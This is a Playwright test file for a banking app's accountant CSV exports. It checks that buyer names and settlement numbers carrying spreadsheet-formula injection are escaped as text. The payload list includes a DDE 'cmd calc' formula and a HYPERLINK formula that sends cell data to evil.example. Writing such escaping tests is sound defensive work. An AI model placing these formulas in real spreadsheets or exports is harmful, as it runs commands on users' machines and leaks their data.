import { readFile } from 'node:fs/promises';

import type { Page } from '@playwright/test';

import { expect, test } from './fixtures';
import { openOnLogin, shown, signIn } from './steps';

// What the back office will hold: buyers' names and settlement numbers a spreadsheet would run.
const COMPRADORES = [
  "=cmd|' /C calc'!A0",
  '=HYPERLINK("http://evil.example/?d="&B2,"Ver")',
  '@SUM(1+1)',
  '+1+2',
  '\t=1+1',
  '\r=2+2',
];
// A settlement number that looks like a negative amount is still the back office's text.
const LIQUIDACIONES = ['-2+3', '-4101'];

const COLUMNAS_IMPORTE = ['Importe', 'Ganancias', 'IVA', 'IIBB', 'Dec/Cred'];
const IMPORTE = /^-?\d+\.\d{2}$/;
const FORMULA = /^[=+\-@\t\r]/;

/** The rows of a CSV text: fields ended by a comma or CRLF, quoted ones with doubled quotes. */
function filasCsv(text: string): string[][] {
  const campo = /("(?:[^"]|"")*"|[^",\r\n]*)(,|\r\n)/y;
  const filas: string[][] = [];
  let fila: string[] = [];
  let leido = 0;
  for (let m = campo.exec(text); m; m = campo.exec(text)) {
    const [todo, valor, fin] = m;
    fila.push(valor.startsWith('"') ? valor.slice(1, -1).replace(/""/g, '"') : valor);
    if (fin === '\r\n') {
      filas.push(fila);
      fila = [];
    }
    leido += todo.length;
  }
  expect(text.slice(leido), 'text that is not a whole CSV line').toBe('');
  return filas;
}

async function descargar(page: Page, name: string): Promise<string[][]> {
  const downloaded = page.waitForEvent('download');
  await shown(page.getByRole('button', { name })).click();
  const file = await downloaded;
  return filasCsv(await readFile(await file.path(), 'utf8'));
}

/** Every cell a spreadsheet would run is prefixed; only the amount columns keep a sign. */
function expectSinFormulas(filas: string[][]) {
  const importes = filas[0].map((titulo) => COLUMNAS_IMPORTE.includes(titulo));
  for (const fila of filas.slice(1)) {
    fila.forEach((celda, i) => {
      if (importes[i]) expect(celda).toMatch(IMPORTE);
      else expect(celda, `column ${filas[0][i]}`).not.toMatch(FORMULA);
    });
  }
}

const ymd = (d: Date) =>
  `${d.getFullYear()}-${String(d.getMonth() + 1).padStart(2, '0')}-${String(d.getDate()).padStart(2, '0')}`;

test('the accountant’s files carry hostile back-office texts as text', async ({
  page,
  sandbox,
}) => {
  // The month of the day 22 days back holds at least 9 of the seed's purchases and 2 of its
  // settlements, whatever today is.
  const dia = new Date();
  dia.setDate(dia.getDate() - 22);
  const clave = ymd(dia).slice(0, 7);
  const renombrado = await sandbox.post('/__sandbox/renombrar', {
    mes: clave,
    compradores: COMPRADORES,
    liquidaciones: LIQUIDACIONES,
  });
  expect(renombrado.status, renombrado.text).toBe(201);

  await openOnLogin(page, sandbox.origin);
  await signIn(page, 'demo', 'Demo2468');
  await page.getByText('Acceso al HomeBanking').click();
  await page.getByText('Enviar al contador').click();
  await shown(page.getByRole('button', { name: 'Elegir mes' })).click();
  await page.locator('input[type="date"]').fill(ymd(dia));
  await page.getByRole('button', { name: 'Confirmar' }).click();
  await expect(page.getByText(`${clave.slice(5)}/${clave.slice(0, 4)}`)).toBeVisible();
  await shown(page.getByRole('button', { name: 'Exportar' })).click();
  await expect(page.getByRole('button', { name: `retenciones-${clave}.csv` })).toBeVisible();

  const autorizaciones = await descargar(page, `autorizaciones-${clave}.csv`);
  expect(autorizaciones[0][3]).toBe('Comprador');
  // Newest first, as the control renamed them: each name whole, behind its "'".
  expect(autorizaciones.slice(1, 1 + COMPRADORES.length).map((f) => f[3])).toEqual(
    COMPRADORES.map((nombre) => "'" + nombre),
  );
  expectSinFormulas(autorizaciones);

  for (const nombre of ['liquidaciones', 'retenciones']) {
    const filas = await descargar(page, `${nombre}-${clave}.csv`);
    expect(filas[0].slice(0, 4)).toEqual(['Fecha', 'Tipo', 'Cbte', 'Importe']);
    const cbtes = new Set(filas.slice(1).map((f) => f[2]));
    for (const nro of LIQUIDACIONES) expect(cbtes).toContain("'" + nro);
    expectSinFormulas(filas);
    // A payment's amount is negative and stays a number.
    expect(filas.some((f) => f[1] === 'Pago' && f[3].startsWith('-'))).toBe(true);
  }
});
